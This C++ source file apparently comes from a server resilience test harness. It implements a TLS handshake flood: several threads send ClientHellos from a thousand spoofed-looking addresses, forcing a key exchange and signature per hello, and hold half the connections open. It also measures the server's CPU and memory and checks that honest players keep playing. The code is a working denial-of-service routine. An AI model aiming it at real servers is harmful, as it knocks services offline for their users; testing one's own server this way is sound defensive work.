// TLS hellos as fast as a few threads can send them, from a thousand addresses: the client spends a key share and
// a few hundred bytes, and the server a key exchange and a signature, and then waits for a finish that never comes.
// Half of them close at once, and half are held open for a while, while honest players play on kept connections.
#include <openssl/ssl.h>
#include <poll.h>
#include <sys/resource.h>
#include <sys/socket.h>
#include <unistd.h>

#include <csignal>
#include <deque>
#include <fstream>
#include <sstream>

#include "attack/attacks.h"
#include "attack/connection.h"

namespace attack {
namespace {

using Clock = std::chrono::steady_clock;

constexpr int kAddresses = 1'000;
constexpr int kThreads = 4;
// A connection not made by then is given up: the server's queue of them is full.
constexpr int kConnectPatienceMs = 200;
// What the server may hold once they have gone.
constexpr double kMostMegabytesAfter = 100;

// How many each thread may hold open: half of this process's files between them, the rest left for the players
// beside them, since the hellos go faster than the files they hold come back.
int most_held_by_a_thread() {
    rlimit limit{};
    getrlimit(RLIMIT_NOFILE, &limit);
    return static_cast<int>(std::min<rlim_t>(limit.rlim_cur, 1 << 20) / 2 / kThreads);
}

// The server's processor time so far, in seconds.
double processor_seconds(pid_t process) {
    std::ifstream stat(fmt::format("/proc/{}/stat", process));
    std::string text((std::istreambuf_iterator<char>(stat)), std::istreambuf_iterator<char>());
    // "PID (NAME) STATE ..." where the name may hold spaces: the fields are counted after its ')'; user and
    // system time are the 14th and 15th.
    std::istringstream fields(text.substr(text.rfind(')') + 2));
    std::string field;
    long ticks = 0;
    for (int i = 3; i <= 15 && fields >> field; ++i) {
        if (i >= 14) ticks += std::stol(field);
    }
    return static_cast<double>(ticks) / static_cast<double>(sysconf(_SC_CLK_TCK));
}

// A client that checks nothing, since it never gets as far as the server's certificate. Its key share is one that
// the server takes, so that each hello costs the server a whole key exchange and a signature rather than a request
// for another hello.
SSL_CTX* careless_context() {
    std::signal(SIGPIPE, SIG_IGN);
    SSL_CTX* context = SSL_CTX_new(TLS_client_method());
    if (!context) throw std::runtime_error("out of memory for TLS");
    SSL_CTX_set_min_proto_version(context, TLS1_2_VERSION);
    SSL_CTX_set1_groups_list(context, "X25519");
    return context;
}

// A connection from `source` that has sent its hello, as its socket alone; -1 when none could be made.
int hello_from(SSL_CTX* context, const std::string& source, const Target& target) {
    const int socket = connect_from(source, target);
    if (socket < 0) return -1;
    pollfd polled{socket, POLLOUT, 0};
    int failure = 0;
    socklen_t size = sizeof failure;
    if (::poll(&polled, 1, kConnectPatienceMs) != 1 ||
        ::getsockopt(socket, SOL_SOCKET, SO_ERROR, &failure, &size) != 0 || failure != 0) {
        ::close(socket);
        return -1;
    }
    SSL* tls = SSL_new(context);
    SSL_set_fd(tls, socket);
    const int sent = SSL_get_error(tls, SSL_connect(tls));
    SSL_free(tls);  // the socket stays open, and holds the attacker nothing more
    if (sent != SSL_ERROR_WANT_READ) {
        ::close(socket);
        return -1;
    }
    return socket;
}

}  // namespace

Outcome run_hellos(Target& target, bool short_form) {
    Outcome outcome;
    if (!target.tls()) {
        outcome.figure("over http", "nothing to try: hellos are for TLS, see --tls");
        return outcome;
    }
    const auto length = short_form ? 4s : 20s;
    const auto held_for = short_form ? 1s : 2s;
    SSL_CTX* context = careless_context();
    Honest honest(target);
    std::this_thread::sleep_for(1s);  // their handshakes done

    std::atomic<int> sent{0};
    std::atomic<int> not_made{0};
    std::atomic<int> most_held{0};
    std::atomic<int> held{0};
    const int most_each = most_held_by_a_thread();
    const double processor_before = processor_seconds(target.process());
    const auto started = Clock::now();
    const auto end = started + length;
    std::vector<std::thread> threads;
    for (int t = 0; t < kThreads; ++t) {
        threads.emplace_back([&, t] {
            std::deque<std::pair<Clock::time_point, int>> open;
            for (int n = t; Clock::now() < end; n += kThreads) {
                const auto now = Clock::now();
                const auto due = [&] { return open.front().first <= now || std::ssize(open) >= most_each; };
                for (; !open.empty() && due(); open.pop_front()) {
                    ::close(open.front().second);
                    --held;
                }
                const int socket = hello_from(context, attacker_address(n % kAddresses), target);
                if (socket < 0) {
                    ++not_made;
                    continue;
                }
                ++sent;
                if (n / kThreads % 2 == 0) {
                    ::close(socket);
                    continue;
                }
                open.emplace_back(now + held_for, socket);
                const int now_held = ++held;
                for (int most = most_held; most < now_held && !most_held.compare_exchange_weak(most, now_held);) {
                }
            }
            for (const auto& [until, socket] : open) ::close(socket);
        });
    }
    for (std::thread& thread : threads) thread.join();
    const double seconds = std::chrono::duration<double>(Clock::now() - started).count();
    const double processor = processor_seconds(target.process()) - processor_before;
    std::this_thread::sleep_for(3s);  // for the memory that the server gives back
    const double after = target.megabytes();
    honest.judge(outcome);
    SSL_CTX_free(context);

    outcome.figure("hellos sent", std::to_string(sent.load()));
    outcome.figure("hellos a second", fmt::format("{:.0f}", sent / seconds));
    outcome.figure("connections not made", std::to_string(not_made.load()));
    outcome.figure("held open at most", std::to_string(most_held.load()));
    outcome.figure("server processors busy", fmt::format("{:.1f}", processor / seconds));
    outcome.figure("server MB 3 s after", fmt::format("{:.1f}", after));
    outcome.require(sent > 0, "no hello was sent");
    outcome.require(after < kMostMegabytesAfter, "the memory did not come back after the hellos");
    return outcome;
}

}  // namespace attack
